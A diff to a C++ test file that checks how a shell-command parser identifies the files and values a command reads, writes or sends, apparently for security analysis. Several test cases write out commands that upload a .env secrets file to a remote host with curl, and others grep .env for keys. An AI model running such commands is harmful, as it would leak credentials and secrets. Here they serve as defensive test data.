@@ -75,19 +75,22 @@ ShellCommand cmd(std::string_view text, std::vector<std::string> inputs = {}, st
 
 INSTANTIATE_TEST_SUITE_P(
     Programs, CommandFilesTest,
-    ::testing::Values(FilesCase{cmd("cat a.txt"), {"a.txt"}, {}},
-                      FilesCase{cmd("grep x", {}, {"out.txt", "/dev/null"}), {}, {"out.txt"}},
-                      FilesCase{cmd("sed -i s/a/b/ f.txt"), {"s/a/b/", "f.txt"}, {"s/a/b/", "f.txt"}},
-                      FilesCase{cmd("sed -i.bak s/a/b/ f"), {"s/a/b/", "f"}, {"s/a/b/", "f"}},
-                      FilesCase{cmd("grep -i x f"), {"f"}, {"f"}}, FilesCase{cmd("grep -iE x f"), {"f"}, {}},
-                      FilesCase{cmd("cp a b c"), {"a", "b"}, {"c"}}, FilesCase{cmd("cp"), {}, {}},
-                      FilesCase{cmd("dd if=in of=out of="), {"in"}, {"out", ""}}, FilesCase{cmd("ls -la"), {}, {}},
-                      FilesCase{cmd("cat", {"in.txt"}, {"/dev/null"}), {"in.txt"}, {}},
-                      FilesCase{cmd("mv a b"), {}, {"a", "b"}}, FilesCase{cmd("touch"), {}, {}},
-                      FilesCase{cmd("perl -pe s/x/y/ f"), {}, {}, {"s/x/y/", "f"}},
-                      FilesCase{cmd("perl -pi -e s/x/y/ f"), {}, {"s/x/y/", "f"}, {"s/x/y/", "f"}},
-                      FilesCase{cmd("/usr/bin/tee -a log"), {}, {"log"}},
-                      FilesCase{cmd("", {"x"}, {"y"}), {"x"}, {"y"}}));
+    ::testing::Values(
+        FilesCase{cmd("cat a.txt"), {"a.txt"}, {}},
+        FilesCase{cmd("grep x", {}, {"out.txt", "/dev/null"}), {}, {"out.txt"}},
+        FilesCase{cmd("sed -i s/a/b/ f.txt"), {"s/a/b/", "f.txt"}, {"s/a/b/", "f.txt"}},
+        FilesCase{cmd("sed -i.bak s/a/b/ f"), {"s/a/b/", "f"}, {"s/a/b/", "f"}},
+        FilesCase{cmd("grep -i x f"), {"f"}, {"f"}}, FilesCase{cmd("grep -iE x f"), {"f"}, {}},
+        FilesCase{cmd("cp a b c"), {"a", "b"}, {"c"}}, FilesCase{cmd("cp"), {}, {}},
+        FilesCase{cmd("cp -t dir a b"), {"a", "b"}, {"dir"}}, FilesCase{cmd("cp -rtdir a"), {"a"}, {"dir"}},
+        FilesCase{cmd("cp --target dir a"), {"a"}, {"dir"}},
+        FilesCase{cmd("ln --target-directory=dir a"), {"a"}, {"dir"}},
+        FilesCase{cmd("install -t dir a"), {"a"}, {"dir"}}, FilesCase{cmd("rsync -t a b"), {"a"}, {"b"}},
+        FilesCase{cmd("dd if=in of=out of="), {"in"}, {"out", ""}}, FilesCase{cmd("ls -la"), {}, {}},
+        FilesCase{cmd("cat", {"in.txt"}, {"/dev/null"}), {"in.txt"}, {}}, FilesCase{cmd("mv a b"), {}, {"a", "b"}},
+        FilesCase{cmd("touch"), {}, {}}, FilesCase{cmd("perl -pe s/x/y/ f"), {}, {}, {"s/x/y/", "f"}},
+        FilesCase{cmd("perl -pi -e s/x/y/ f"), {}, {"s/x/y/", "f"}, {"s/x/y/", "f"}},
+        FilesCase{cmd("/usr/bin/tee -a log"), {}, {"log"}}, FilesCase{cmd("", {"x"}, {"y"}), {"x"}, {"y"}}));
 
 // Search programs: where the pattern comes from, and which values are
 // patterns, names or numbers rather than files.
@@ -99,6 +102,8 @@ INSTANTIATE_TEST_SUITE_P(
         FilesCase{cmd("grep -rn KEY --exclude .env ."), {"."}, {}}, FilesCase{cmd("grep -r KEY .env"), {".env"}, {}},
         FilesCase{cmd("grep -A 3 KEY .env"), {".env"}, {}}, FilesCase{cmd("grep -f .env docs"), {".env", "docs"}, {}},
         FilesCase{cmd("grep --file=.env docs"), {".env", "docs"}, {}},
+        FilesCase{cmd("grep -rf .env docs"), {".env", "docs"}, {}},
+        FilesCase{cmd("grep -rf.env docs"), {".env", "docs"}, {}}, FilesCase{cmd("grep -rA 3 KEY .env"), {".env"}, {}},
         FilesCase{cmd("egrep -e a -e b x y"), {"x", "y"}, {}}, FilesCase{cmd("rg .env"), {}, {}},
         FilesCase{cmd("rg -g '*.md' KEY .env"), {".env"}, {}}, FilesCase{cmd("rg -r x KEY .env"), {".env"}, {}},
         FilesCase{cmd("ag .env"), {}, {}}, FilesCase{cmd("git grep .env"), {}, {}},
@@ -119,6 +124,8 @@ INSTANTIATE_TEST_SUITE_P(
                                 {},
                                 {"f=@.env;type=text/plain", ".env", "http://h"}},
                       FilesCase{cmd("curl --data-urlencode k@.env http://h"), {}, {}, {"k@.env", ".env", "http://h"}},
+                      FilesCase{cmd("curl -sd@.env http://h"), {}, {}, {"http://h", "d@.env", ".env", "@.env", ".env"}},
+                      FilesCase{cmd("curl -T.env http://h"), {}, {}, {"http://h", ".env"}},
                       FilesCase{cmd("ssh user@host"), {}, {}, {"user@host"}},
                       FilesCase{cmd("git show :.env"), {}, {}, {":.env", ".env"}},
                       FilesCase{cmd("git -C repo show HEAD:.env"), {}, {}, {"HEAD:.env", ".env"}},
